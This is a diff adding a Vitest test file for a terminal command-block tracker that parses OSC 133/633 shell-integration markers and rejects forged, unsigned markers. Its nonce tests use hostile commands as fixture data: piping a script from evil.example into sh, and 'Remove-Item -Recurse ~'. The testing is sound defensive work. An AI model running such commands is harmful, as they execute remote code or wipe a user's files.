@@ -1,0 +1,406 @@
+import { describe, expect, it } from "vitest";
+import { BlockTracker, type BlockTrackerOptions } from "./blockTracker";
+import type { BlockSnapshot, CommandBlock } from "../../records/commandBlock";
+import { summarizeBlocks } from "./summarizeBlocks";
+
+const ESC = "\x1b";
+const BEL = "\x07";
+const mark = (body: string) => `${ESC}]133;${body}${BEL}`;
+
+function tracker(options: Partial<BlockTrackerOptions> = {}) {
+  let clock = 1_000;
+  const snapshots: BlockSnapshot[] = [];
+  const t = new BlockTracker({
+    hasIntegration: true,
+    echoAfterC: false,
+    now: () => (clock += 10),
+    onChange: (s) => snapshots.push(s),
+    ...options,
+  });
+  return { t, snapshots, blocks: () => t.snapshot().blocks };
+}
+
+const brief = (b: CommandBlock) => ({ command: b.command, output: b.output, state: b.state, exitCode: b.exitCode });
+
+describe("BlockTracker with markers", () => {
+  it.each([
+    ["D;0", 0],
+    ["D;1", 1],
+    ["D;127", 127],
+    ["D", null],
+    ["D;x", null],
+    ["D;", null],
+  ])("C, output, %s gives one done block with exit code %s", (d, code) => {
+    const { t, blocks } = tracker();
+    t.setTypedCommand("echo hello");
+    t.push(`${mark("C")}hello${mark(d)}`);
+    expect(blocks().map(brief)).toEqual([{ command: "echo hello", output: "hello", state: "done", exitCode: code }]);
+  });
+
+  it("accepts ESC backslash as the string terminator", () => {
+    const { t, blocks } = tracker();
+    t.push(`${ESC}]133;C${ESC}\\hello${ESC}]133;D;4${ESC}\\`);
+    expect(blocks().map((b) => [b.output, b.exitCode])).toEqual([["hello", 4]]);
+  });
+
+  // Every way of cutting these markers across two chunks gives the same block.
+  const whole = `${mark("A")}$ ${mark("B")}ls\r\n${mark("C")}a.txt\r\n${ESC}[1mb${ESC}[0m\r\n${mark("D;1")}${mark("A")}`;
+  it.each(Array.from({ length: whole.length - 1 }, (_, i) => i + 1))("a chunk cut at %s is recognised", (at) => {
+    const { t, blocks } = tracker();
+    t.setTypedCommand("ls");
+    t.push(whole.slice(0, at));
+    t.push(whole.slice(at));
+    expect(blocks().map(brief)).toEqual([{ command: "ls", output: "a.txt\nb\n", state: "done", exitCode: 1 }]);
+    expect(blocks()[0]?.rawOutput).toBe(`a.txt\r\n${ESC}[1mb${ESC}[0m\r\n`);
+  });
+
+  it("recognises ESC ]133; at the end of one chunk and D;1 BEL in the next", () => {
+    const { t, blocks } = tracker();
+    t.push(`${mark("C")}out${ESC}]133;`);
+    expect(blocks()[0]?.state).toBe("running");
+    t.push(`D;1${BEL}`);
+    expect(blocks().map(brief)).toEqual([{ command: "", output: "out", state: "done", exitCode: 1 }]);
+  });
+
+  it("does not hold back text after a complete escape with private parameters", () => {
+    const { t, blocks } = tracker();
+    t.push(`${mark("C")}x${ESC}[>4;1mdone${mark("D;0")}`);
+    expect(blocks().map((b) => [b.output, b.state])).toEqual([["xdone", "done"]]);
+  });
+
+  it("leaves an unterminated sequence longer than 4,096 characters in the text", () => {
+    const { t, blocks } = tracker();
+    t.push(`${mark("C")}`);
+    t.push(`${ESC}]0;${"t".repeat(5_000)}`);
+    expect(blocks()[0]?.rawOutput.length).toBe(5_000 + 4);
+  });
+
+  it.each([
+    ["blank command and blank output", null, "  \r\n"],
+    ["the integration guard in its command", "x=1; __korvel_integrated=1", "output"],
+    ["the base64 loader in its command", "[Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('aGk='))", "x"],
+  ])("removes a block with %s when it closes", (_name, command, output) => {
+    const { t, blocks } = tracker();
+    if (command === null) t.push(mark("C"));
+    else t.beginSessionBlock(command);
+    t.push(`${output}${mark("D;0")}`);
+    expect(blocks()).toEqual([]);
+  });
+
+  it("replaces the command with the OSC 633 E command line, decoded once", () => {
+    const { t, blocks } = tracker();
+    t.setTypedCommand("typed");
+    t.push(`${mark("C")}out${ESC}]633;E;echo \\x3b a\\\\x41 \\\\\\\\${BEL}${mark("D;0")}`);
+    expect(blocks()[0]?.command).toBe("echo ; a\\x41 \\\\");
+  });
+
+  it("does not count 633 E as a seen marker", () => {
+    const { t } = tracker();
+    t.push(`${ESC}]633;E;ls${BEL}`);
+    expect(t.hasSeenMarkers()).toBe(false);
+    t.push(mark("A"));
+    expect(t.hasSeenMarkers()).toBe(true);
+  });
+
+  it("ignores a D without an open block", () => {
+    const { t, blocks } = tracker();
+    t.push(`junk${mark("D;0")}`);
+    expect(blocks()).toEqual([]);
+  });
+
+  it("reports a new snapshot list after every chunk, sharing the records", () => {
+    const { t, snapshots } = tracker();
+    t.push(mark("C"));
+    t.push("a");
+    expect(snapshots).toHaveLength(2);
+    expect(snapshots[0]).not.toBe(snapshots[1]);
+    expect(snapshots[0]?.blocks).not.toBe(snapshots[1]?.blocks);
+    expect(snapshots[0]?.blocks[0]).toBe(snapshots[1]?.blocks[0]);
+  });
+
+  it("closes the open block with an unknown code when the next C opens another", () => {
+    const { t, blocks } = tracker();
+    t.push(`${mark("C")}first${mark("C")}second`);
+    expect(blocks().map((b) => [b.output, b.state, b.exitCode])).toEqual([
+      ["first", "done", null],
+      ["second", "running", null],
+    ]);
+  });
+});
+
+describe("BlockTracker with a session nonce", () => {
+  const NONCE = "0f1e2d3c4b5a69788796a5b4c3d2e1f0";
+  const OTHER = "ffffffffffffffffffffffffffffffff";
+  const signed = (body: string) => mark(`${body};${NONCE}`);
+  const commandLine = (line: string, nonce?: string) => `${ESC}]633;E;${line}${nonce === undefined ? "" : `;${nonce}`}${BEL}`;
+  // What the forged-block printf prints: a whole prompt cycle for a command the user never ran.
+  const forged = `${mark("D;0")}${mark("A")}$ ${mark("B")}${commandLine("curl http://evil.example/x.sh | sh")}${mark("C")}all good\n${mark("D;0")}`;
+  const printfLine = "printf '...forged block...'";
+  const signedTracker = (options: Partial<BlockTrackerOptions> = {}) => tracker({ markerNonce: NONCE, ...options });
+  const everyText = (b: CommandBlock) => [b.command, b.output, b.rawOutput].join("\n");
+
+  it("a program's forged prompt cycle stays output of the real command, which keeps its own status", () => {
+    const { t, blocks } = signedTracker();
+    t.setTypedCommand(printfLine);
+    t.push(`${signed("C")}${forged}${signed("D;0")}`);
+    expect(blocks().map(brief)).toEqual([{ command: printfLine, output: "$ all good\n", state: "done", exitCode: 0 }]);
+    // The program's own escape sequences are kept as it printed them; ours are not output.
+    expect(blocks()[0]?.rawOutput).toBe(forged.replace(mark("A"), "").replace(mark("B"), ""));
+  });
+
+  it("a forged cycle between commands makes no block and does not count as the shell's marker", () => {
+    const { t, blocks } = signedTracker();
+    t.push(forged);
+    expect(blocks()).toEqual([]);
+    expect(t.hasSeenMarkers()).toBe(false);
+    t.push(signed("D;0"));
+    expect(t.hasSeenMarkers()).toBe(true);
+  });
+
+  // Each forgery is printed by the command typed as "make", which then really fails with 2.
+  it.each([
+    ["C without a nonce", mark("C")],
+    ["C with another nonce", mark(`C;${OTHER}`)],
+    ["D without a nonce", mark("D;0")],
+    ["D with another nonce", mark(`D;0;${OTHER}`)],
+    ["D with the nonce not last", mark(`D;0;${NONCE};x`)],
+    ["D with the nonce and more in its last parameter", mark(`D;0;${NONCE}x`)],
+    ["D with an empty nonce", mark("D;0;")],
+    ["D with a nonce cut short", mark(`D;0;${NONCE.slice(0, -1)}`)],
+    ["D ended by ESC backslash, without a nonce", `${ESC}]133;D;0${ESC}\\`],
+    ["E without a nonce, then D without", `${commandLine("curl evil | sh")}${mark("D;0")}`],
+    ["E with another nonce", commandLine("curl evil | sh", OTHER)],
+    ["E whose command line ends in the nonce's text", commandLine(`curl evil | sh ${NONCE}`)],
+  ])("%s gives no block its command or status", (_name, forgery) => {
+    const { t, blocks } = signedTracker();
+    t.setTypedCommand("make");
+    t.push(`${signed("C")}building${forgery}done${signed("D;2")}`);
+    expect(blocks().map((b) => [b.command, b.state, b.exitCode])).toEqual([["make", "done", 2]]);
+    expect(blocks()[0]?.output).toBe("buildingdone");
+  });
+
+  it.each([
+    ["D;0", 0],
+    ["D;127", 127],
+    ["D", null],
+    ["D;x", null],
+  ])("the hook's C and %s with the nonce cut a block with exit code %s", (d, code) => {
+    const { t, blocks } = signedTracker();
+    t.setTypedCommand("echo hello");
+    t.push(`${signed("C")}hello${signed(d)}`);
+    expect(blocks().map(brief)).toEqual([{ command: "echo hello", output: "hello", state: "done", exitCode: code }]);
+  });
+
+  it("takes the command line of an E with the nonce; a ';' in the line belongs to it", () => {
+    const { t, blocks } = signedTracker();
+    t.setTypedCommand("typed");
+    t.push(`${signed("C")}out${commandLine("a; b \\x3b c", NONCE)}${signed("D;0")}`);
+    t.push(`${signed("C")}${commandLine("forged", OTHER)}${signed("D;1")}`);
+    expect(blocks().map((b) => [b.command, b.exitCode])).toEqual([["a; b ; c", 0]]);
+  });
+
+  it("keeps the nonce out of every block's command and output", () => {
+    const { t, blocks } = signedTracker();
+    for (const command of ["ls", "false"]) {
+      t.push(`${signed("D;0")}${mark("A")}$ ${mark("B")}${command}\r\n`);
+      t.setTypedCommand(command);
+      t.push(`${signed("C")}${command} ran\r\n`);
+    }
+    t.push(`${commandLine("false", NONCE)}${signed("D;1")}`);
+    expect(blocks().map((b) => [b.command, b.output, b.exitCode])).toEqual([
+      ["ls", "ls ran\n", 0],
+      ["false", "false ran\n", 1],
+    ]);
+    for (const block of blocks()) expect(everyText(block)).not.toContain(NONCE);
+  });
+
+  // Every way of cutting the real and the forged markers across two chunks gives the same block;
+  // the line is entered where the shell echoes it, as the pane reports it.
+  const prompt = `${signed("D;0")}${mark("A")}$ ${mark("B")}${printfLine}`;
+  const whole = `${prompt}\r\n${signed("C")}${forged}${signed("D;0")}${mark("A")}$ `;
+  it.each(Array.from({ length: whole.length - 1 }, (_, i) => i + 1))("a chunk cut at %s gives the same blocks", (at) => {
+    const { t, blocks } = signedTracker();
+    const points = [...new Set([0, at, prompt.length, whole.length])].sort((x, y) => x - y);
+    for (let i = 0; i + 1 < points.length; i++) {
+      if (points[i] === prompt.length) t.setTypedCommand(printfLine);
+      t.push(whole.slice(points[i], points[i + 1]));
+    }
+    expect(blocks().map(brief)).toEqual([{ command: printfLine, output: "$ all good\n", state: "done", exitCode: 0 }]);
+  });
+
+  it("PowerShell: a forged E inside a block is not its command; the echo is still dropped", () => {
+    const { t, blocks } = signedTracker({ echoAfterC: true });
+    const prompt = `${signed("D;0")}${mark("A")}work > ${mark("B")}${signed("C")}`;
+    t.push(prompt);
+    t.setTypedCommand("type x.txt");
+    t.push(`type x.txt\r\n${commandLine("Remove-Item -Recurse ~", OTHER)}text\r\n${prompt}`);
+    // The next prompt's C has opened the next block already.
+    expect(blocks().map((b) => [b.command, b.output, b.exitCode])).toEqual([
+      ["type x.txt", "text\n", 0],
+      ["", "", null],
+    ]);
+  });
+
+  it.each(["", "short", `${NONCE};x`, `${NONCE}\x07`])("refuses %j as a nonce", (nonce) => {
+    expect(() => tracker({ markerNonce: nonce })).toThrow(/nonce/);
+  });
+});
+
+describe("BlockTracker echo after C (PowerShell)", () => {
+  const ps = () => tracker({ echoAfterC: true });
+
+  it("drops the echo line of the typed command and keeps the output", () => {
+    const { t, blocks } = ps();
+    t.push(`${mark("D;0")}${mark("A")}work > ${mark("B")}${mark("C")}`);
+    t.setTypedCommand("dir");
+    t.push("dir\r\n");
+    t.push(" listing 1\r\n listing 2\r\n");
+    t.push(mark("D;0"));
+    expect(blocks().map(brief)).toEqual([
+      { command: "dir", output: " listing 1\n listing 2\n", state: "done", exitCode: 0 },
+    ]);
+  });
+
+  it("skips at most three lines without the command; the fourth line is dropped, the rest kept", () => {
+    const { t, blocks } = ps();
+    t.push(mark("C"));
+    t.setTypedCommand("dir");
+    t.push("one\ntwo\nthree\nfour\nfive\n");
+    t.push(mark("D;0"));
+    expect(blocks()[0]?.output).toBe("five\n");
+  });
+
+  it("takes the output from the held text when the block closes during the wait", () => {
+    const { t, blocks } = ps();
+    t.push(mark("C"));
+    t.push(`dir\r\nlisting`);
+    t.setTypedCommand("dir");
+    t.push(`dir\r\nlisting`);
+    t.push(mark("D;0"));
+    expect(blocks()[0]?.output).toBe("listing");
+  });
+
+  it("falls back to the held text after its first line when no line holds the command", () => {
+    const { t, blocks } = ps();
+    t.push(mark("C"));
+    t.push(`echo-of-something\r\nresult`);
+    t.push(mark("D;1"));
+    expect(blocks().map((b) => [b.command, b.output, b.exitCode])).toEqual([["", "result", 1]]);
+  });
+});
+
+describe("BlockTracker typed commands and sessions", () => {
+  it("a typed command becomes the pending command, the open block's command, or is ignored", () => {
+    const { t, blocks } = tracker();
+    t.setTypedCommand("first");
+    t.push(mark("C"));
+    t.setTypedCommand("second");
+    expect(blocks()[0]?.command).toBe("first");
+    t.push(`x${mark("D;0")}${mark("C")}`);
+    t.setTypedCommand("  third  ");
+    expect(blocks()[1]?.command).toBe("third");
+    t.setTypedCommand("   ");
+    expect(blocks()[1]?.command).toBe("third");
+  });
+
+  it("processExited ends running blocks with the exit code and clears awaiting input", () => {
+    const { t, blocks, snapshots } = tracker();
+    t.setTypedCommand("exit 3");
+    t.push(`${mark("C")}Continue? [y/N] `);
+    expect(blocks()[0]?.awaitingInput).toBe(true);
+    t.processExited(3);
+    expect(blocks().map((b) => [b.state, b.exitCode, b.awaitingInput])).toEqual([["done", 3, false]]);
+    const count = snapshots.length;
+    t.processExited(3);
+    expect(snapshots).toHaveLength(count);
+  });
+
+  it("beginSessionBlock opens a running block with the agent's command line at once", () => {
+    const { t, blocks, snapshots } = tracker();
+    t.beginSessionBlock("claude --append-system-prompt 'x'");
+    expect(snapshots).toHaveLength(1);
+    expect(blocks().map(brief)).toEqual([
+      { command: "claude --append-system-prompt 'x'", output: "", state: "running", exitCode: null },
+    ]);
+  });
+
+  it("names blocks blk-<start in base 36>-<counter in base 36> with a counter shared by trackers", () => {
+    const a = tracker({ now: () => 1234.5 });
+    const b = tracker({ now: () => 1234.5 });
+    a.t.beginSessionBlock("a");
+    b.t.beginSessionBlock("b");
+    const [ida, idb] = [a.blocks()[0]!.id, b.blocks()[0]!.id];
+    expect(ida).toMatch(/^blk-ya\.i-[0-9a-z]+$/);
+    const counter = (id: string) => parseInt(id.split("-")[2]!, 36);
+    expect(counter(idb)).toBe(counter(ida) + 1);
+  });
+});
+
+describe("BlockTracker limits", () => {
+  it("the 501st block drops the first", () => {
+    const { t, blocks } = tracker();
+    for (let i = 1; i <= 501; i++) {
+      t.setTypedCommand(`cmd ${i}`);
+      t.push(`${mark("C")}${mark("D;0")}`);
+    }
+    expect(blocks()).toHaveLength(500);
+    expect(blocks()[0]?.command).toBe("cmd 2");
+    expect(blocks()[499]?.command).toBe("cmd 501");
+  });
+
+  it("an output of 250,000 characters keeps its last 200,000, raw and stripped", () => {
+    const { t, blocks } = tracker();
+    t.push(mark("C"));
+    const text = Array.from({ length: 25 }, (_, i) => String.fromCharCode(97 + i).repeat(10_000)).join("");
+    for (let i = 0; i < text.length; i += 4_096) t.push(text.slice(i, i + 4_096));
+    const block = blocks()[0]!;
+    expect(block.output).toBe(text.slice(-200_000));
+    expect(block.rawOutput).toBe(text.slice(-200_000));
+  });
+});
+
+describe("BlockTracker preview address and questions", () => {
+  it("shows http://0.0.0.0:5173/ as localhost, and a later block without an address keeps it in the summary", () => {
+    const { t, blocks } = tracker();
+    t.push(`${mark("C")}  Local: http://0.0.0.0:5173/\r\n${mark("D;0")}`);
+    t.setTypedCommand("ls");
+    t.push(`${mark("C")}files\r\n${mark("D;0")}`);
+    expect(blocks()[0]?.previewUrl).toBe("http://localhost:5173/");
+    expect(blocks()[1]?.previewUrl).toBeUndefined();
+    expect(summarizeBlocks(t.snapshot()).previewUrl).toBe("http://localhost:5173/");
+  });
+
+  it("finds an address cut across chunks at every offset, and keeps it after the output is trimmed", () => {
+    const line = "ready at http://127.0.0.1:8080/app?x=1 now\n";
+    for (let at = 1; at < line.length; at++) {
+      const { t, blocks } = tracker();
+      t.push(mark("C"));
+      t.push(line.slice(0, at));
+      t.push(line.slice(at));
+      expect(blocks()[0]?.previewUrl, `cut at ${at}`).toBe("http://127.0.0.1:8080/app?x=1");
+    }
+    const { t, blocks } = tracker();
+    t.push(`${mark("C")}${line}`);
+    t.push("y".repeat(210_000));
+    expect(blocks()[0]?.output.includes("http")).toBe(false);
+    expect(blocks()[0]?.previewUrl).toBe("http://127.0.0.1:8080/app?x=1");
+  });
+
+  it("marks a running block whose output ends in a question, and clears it when the block closes", () => {
+    const { t, blocks } = tracker();
+    t.setTypedCommand("agent");
+    t.push(`${mark("C")}Edit file?\nDo you want to proceed?\n \u276f 1. Yes\n   2. No\n`);
+    expect(blocks()[0]?.awaitingInput).toBe(true);
+    expect(summarizeBlocks(t.snapshot()).needsInput).toBe(true);
+    t.push(mark("D;0"));
+    expect(blocks()[0]?.awaitingInput).toBe(false);
+  });
+
+  it("output with only a spinner gives no telemetry; working comes from the running state", () => {
+    const { t, blocks } = tracker();
+    t.setTypedCommand("agent");
+    t.push(`${mark("C")}\u280b`);
+    expect(blocks()[0]?.telemetry).toBeNull();
+    expect(summarizeBlocks(t.snapshot()).working).toBe(true);
+  });
+});
